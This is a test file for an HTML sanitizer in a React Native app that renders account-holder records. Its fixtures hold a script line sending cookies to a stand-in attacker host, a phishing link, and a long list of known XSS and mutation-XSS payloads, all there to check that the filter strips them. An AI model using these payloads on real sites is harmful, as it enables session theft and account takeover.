import { buildTREFromConfig, isDomElement, isDomText, type Node } from 'react-native-render-html';

import {
  HTML_FILTER,
  KEPT_TAGS,
  MAX_DEPTH,
  MAX_ELEMENTS,
  MAX_HTML_LENGTH,
  MAX_HTML_TAGS,
  htmlSource,
  withoutTags,
} from './htmlFilter';

// The engine RenderHTML builds from the same props, so these are the documents the screen draws.
const engine = buildTREFromConfig({ baseStyle: { color: '#000' }, ...HTML_FILTER });

/** The top-level nodes of the document the engine builds (it wraps them in a body). */
function parsed(html: string): Node[] {
  const [body] = engine.parseDocument(html).children;
  return isDomElement(body) && body.name === 'body' ? body.children : [body];
}

const escape = (text: string) => text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');

/** The nodes written out as HTML, attributes included; a node that is neither tag nor text shows up. */
function outline(nodes: Node[]): string {
  return nodes
    .map((node) => {
      if (isDomText(node)) return escape(node.data);
      if (!isDomElement(node)) return `[${node.type}]`;
      const attributes = Object.entries(node.attribs).map(([name, value]) => ` ${name}="${value}"`);
      const open = `<${node.name}${attributes.join('')}>`;
      if (node.name === 'br' || node.name === 'hr') return open;
      return `${open}${outline(node.children)}</${node.name}>`;
    })
    .join('');
}

function textOf(nodes: Node[]): string {
  return nodes
    .map((node) => (isDomText(node) ? node.data : isDomElement(node) ? textOf(node.children) : ''))
    .join('');
}

/** Every node that is neither text nor a kept tag without attributes, as "name attributes". */
function unsafeNodes(nodes: Node[]): string[] {
  const found: string[] = [];
  const pending = [...nodes];
  while (pending.length > 0) {
    const node = pending.pop() as Node;
    if (isDomText(node)) continue;
    if (!isDomElement(node)) found.push(String(node.type));
    else {
      const attributes = Object.keys(node.attribs);
      if (!KEPT_TAGS.has(node.name) || attributes.length > 0)
        found.push(`${node.name} ${attributes.join(' ')}`);
      pending.push(...node.children);
    }
  }
  return found;
}

function countElements(nodes: Node[], name: string): number {
  let count = 0;
  const pending = [...nodes];
  while (pending.length > 0) {
    const node = pending.pop() as Node;
    if (!isDomElement(node)) continue;
    if (node.name === name) count += 1;
    pending.push(...node.children);
  }
  return count;
}

describe('HTML_FILTER', () => {
  it('drops a script, an event handler, a remote image and a link, keeping text and layout', () => {
    const html =
      '<p onclick="steal()"><strong>Holder:</strong> Ada</p>' +
      '<script>fetch("https://evil.example/?c=" + document.cookie)</script>' +
      '<img src="https://evil.example/track.png" onerror="steal()">' +
      '<p>Pay to <a href="https://evil.example/phish" target="_blank">my bank</a></p>';
    expect(outline(parsed(html))).toBe('<p><strong>Holder:</strong> Ada</p><p>Pay to my bank</p>');
  });

  it.each([
    ['an iframe with content', '<iframe src="https://x.example">inner</iframe>ok', 'ok'],
    ['a style block', '<style>p{display:none}</style><p>ok</p>', '<p>ok</p>'],
    ['a script in odd case, unclosed', 'ok<ScRiPt>alert(1)', 'ok'],
    ['a self-closed script', '<script/>alert(1)</script>ok', 'ok'],
    ['a quoted ">" inside an attribute', '<p title="a>b" onmouseover="x()">ok</p>', '<p>ok</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">text</a>', 'text'],
    ['a comment', 'a<!-- <script>x</script> -->b', 'ab'],
    ['an empty comment', 'a<!-->b', 'ab'],
    ['a stray "<" and "&"', 'a < b & c &amp; d', 'a &lt; b &amp; c &amp; d'],
    ['line breaks and lists', '<ul><li>one<br/></li></ul>', '<ul><li>one<br></li></ul>'],
    ['a closing br', 'a</br>b', 'a<br>b'],
    ['a style attribute', '<span style="background:url(https://x.example)">ok</span>', '<span>ok</span>'],
    [
      'the attributes of tags closed by others and by the end',
      '<p style="color:red">a<p onclick="x()"><b class="c">b',
      '<p>a</p><p><b>b</b></p>',
    ],
    [
      'a whole page around the text',
      '<!DOCTYPE html><html><head><title>t</title><script>x()</script></head>' +
        '<body onload="x()"><p>ok</p></body></html>',
      '<p>ok</p>',
    ],
    ['a style after a text', 'a<style>p{}</style>b', 'ab'],
    ['a style inside an svg', '<svg><style>x</style><p>in svg</p></svg>ok', 'ok'],
    ['an svg link', '<svg><a href="javascript:x()"><text>hi</text></a></svg>ok', 'ok'],
    ['a form with its fields', '<form action="https://x.example"><button>Pay</button><input></form>ok', 'ok'],
    ['nested unknown tags, joining their texts', '<font>a<center>b<x-y>c</x-y></center></font>d', 'abcd'],
    ['an unfinished tag at the end', '<p>ok</p><b title="x', '<p>ok</p>'],
  ])('removes %s', (_name, html, expected) => {
    expect(outline(parsed(html))).toBe(expected);
  });

  it.each([
    '<img src=x onerror=alert(1)>',
    '<svg onload=alert(1)>',
    '<body onload=alert(1)>x',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    '<div style="background:url(javascript:alert(1))">x</div>',
    '<form><button formaction=javascript:alert(1)>X',
    '<isindex action=javascript:alert(1) type=image>',
    '<input onfocus=alert(1) autofocus>',
    '<details open ontoggle=alert(1)><summary>x</summary></details>',
    '<video><source onerror=alert(1)></video>',
    '<table background="javascript:alert(1)"><tr><td onclick=x()>x',
    '<link rel=stylesheet href=//x.example/s.css><meta http-equiv=refresh content="0;url=//x.example">',
    '<base href="javascript:/"><a href="/x">x</a>',
    '<!--<img src="--><img src=x onerror=alert(1)//">',
    '<![CDATA[<script>alert(1)</script>]]>',
    '<scr<script>ipt>alert(1)</script>',
    '<p/onclick=alert(1)>x',
    '<p """><script>alert(1)</script>">',
    '<a href="&#106;avascript:alert(1)">x</a>',
    '<select><template shadowrootmode=open><img src=x onerror=alert(1)></template></select>',
    '<ul><li style=x><ol onclick=x()><li id=y>x',
    '<?xml version="1.0"?><!DOCTYPE x><x:y onclick=x()>z</x:y>',
  ])('leaves only kept tags without attributes from %s', (html) => {
    expect(unsafeNodes(parsed(html))).toEqual([]);
  });

  it.each([
    ['an entity without its semicolon', 'Tom &amp Jerry', 'Tom & Jerry'],
    ['a named entity without its semicolon', '&copy 2024', '© 2024'],
    ['numeric entities', '&#65;&#x42;', 'AB'],
    ['a word after an entity', 'I&notit; b', 'I¬it; b'],
    ['an unknown entity', '&qqq; stays', '&qqq; stays'],
  ])('shows the text of %s as a browser does', (_name, html, expected) => {
    expect(textOf(parsed(html))).toBe(expected);
  });

  it('keeps the text before 1 MB of unclosed tags, quickly', () => {
    const started = performance.now();
    const nodes = parsed(`<p>Account holder: Ada</p>${'<b'.repeat(500_000)}`);
    expect(performance.now() - started).toBeLessThan(1000);
    expect(outline(nodes)).toBe('<p>Account holder: Ada</p>');
  });

  it(`keeps at most ${MAX_DEPTH} levels of thousands of opened tags, with their text`, () => {
    const nodes = parsed(`${'<div><b>'.repeat(10_000)}deep`);
    expect(countElements(nodes, 'div') + countElements(nodes, 'b')).toBe(MAX_DEPTH);
    expect(textOf(nodes)).toBe('deep');
  });

  it(`keeps at most ${MAX_ELEMENTS} tags of a record, with all its text`, () => {
    const nodes = parsed('<p>x'.repeat(2 * MAX_ELEMENTS));
    expect(countElements(nodes, 'p')).toBe(MAX_ELEMENTS);
    expect(textOf(nodes)).toBe('x'.repeat(2 * MAX_ELEMENTS));
  });
});

describe('htmlSource', () => {
  it('gives an empty text for anything but text', () => {
    expect(htmlSource('<p>x</p>')).toEqual({ html: '<p>x</p>' });
    expect(htmlSource(null)).toEqual({ html: '' });
    expect(htmlSource({ html: '<p>x</p>' })).toEqual({ html: '' });
  });

  /** The holder line, then `count` opened spans and as many closing tags that match none of them. */
  const spansThenBolds = (count: number) =>
    `<p>Account holder: Ada</p>${'<span>'.repeat(count)}${'</b>'.repeat(count)}`;

  it.each([
    ['100 KB', 10_000],
    ['1 MB', 100_000],
  ])('draws %s of opened spans and unmatched closing tags as its text, quickly', (_size, count) => {
    const started = performance.now();
    const nodes = parsed(htmlSource(spansThenBolds(count)).html);
    expect(performance.now() - started).toBeLessThan(250);
    expect(outline(nodes)).toBe('Account holder: Ada\n');
  });

  /** A record of exactly `tags` tags and `length` characters: bold x's, perhaps a line break, then y's. */
  function record(tags: number, length: number) {
    const markup = '<b>x</b>'.repeat(Math.floor(tags / 2)) + '<br>'.repeat(tags % 2);
    return {
      html: markup + 'y'.repeat(length - markup.length),
      text: Math.floor(tags / 2) + length - markup.length,
    };
  }

  it.each([
    ['at both limits', MAX_HTML_TAGS, MAX_HTML_LENGTH, true],
    ['one tag past the limit', MAX_HTML_TAGS + 1, MAX_HTML_LENGTH, false],
    ['one character past the limit', MAX_HTML_TAGS, MAX_HTML_LENGTH + 1, false],
  ])('keeps the tags of a record %s: %s', (_case, tags, length, kept) => {
    const { html, text } = record(tags, length);
    const drawn = parsed(htmlSource(html).html);
    expect(countElements(drawn, 'b')).toBe(kept ? MAX_ELEMENTS : 0);
    expect(textOf(drawn).replace(/\n/g, '')).toHaveLength(text);
  });

  it('parses the costliest record within the limits quickly', () => {
    const html = spansThenBolds(MAX_HTML_TAGS / 2 - 1); // with the holder line's two tags
    const unchanged = htmlSource(html).html === html;
    expect(unchanged).toBe(true);
    const started = performance.now();
    const nodes = parsed(html);
    expect(performance.now() - started).toBeLessThan(100);
    expect(textOf(nodes)).toBe('Account holder: Ada');
  });
});

describe('withoutTags', () => {
  it.each([
    ['inline tags', 'Holder: <b>Ada</b> <i class="x">Byte</i>', 'Holder: Ada Byte'],
    ['blocks, as line breaks', '<p>Holder: Ada</p><p>IBAN: 1</p><br/>x<hr>', 'Holder: Ada\nIBAN: 1\nx\n'],
    ['scripts and styles with their text', 'a<script>alert("<b>")</script>b<STYLE>p{}</STYLE>c', 'abc'],
    ['a self-closed script', '<script/>alert(1)</script>ok', 'ok'],
    ['a script never closed', 'ok<ScRiPt>alert(1)', 'ok'],
    [
      'other elements with their content',
      '<iframe>in</iframe>a<svg><p>in</p></svg>b<embed src=x>c<svg/>d',
      'abcd',
    ],
    ['elements dropped to the end when never closed', 'a<template><p>in</p>', 'a'],
    [
      'comments, declarations and CDATA',
      '<!DOCTYPE html>a<!-- <b>x</b> -->b<![CDATA[<script>x</script>]]>c<?xml x?>d<!-->e',
      'abcde',
    ],
    ['a quoted ">" inside an attribute', `<p title="a>b" onclick='x>y'>ok</p>`, 'ok\n'],
    ['closing tags of every shape', 'a</b>b</>c</ x>d', 'abcd'],
    ['an unfinished tag at the end', 'ok<b title="x>', 'ok'],
    ['"<" that starts no tag, kept as text', 'a < b <3', 'a &lt; b &lt;3'],
  ])('keeps the text and drops the tags of %s', (_name, html, expected) => {
    expect(withoutTags(html)).toBe(expected);
  });

  it('leaves no markup: the parser reads its result as text, decoding entities as in the tagged record', () => {
    const html = '<p>Tom &amp Jerry &lt;3</p><<b>b>&copy 2024<scr<script>ipt>x</script>';
    expect(outline(parsed(withoutTags(html)))).toBe('Tom &amp; Jerry &lt;3\n&lt;b&gt;© 2024ipt&gt;x');
  });
});
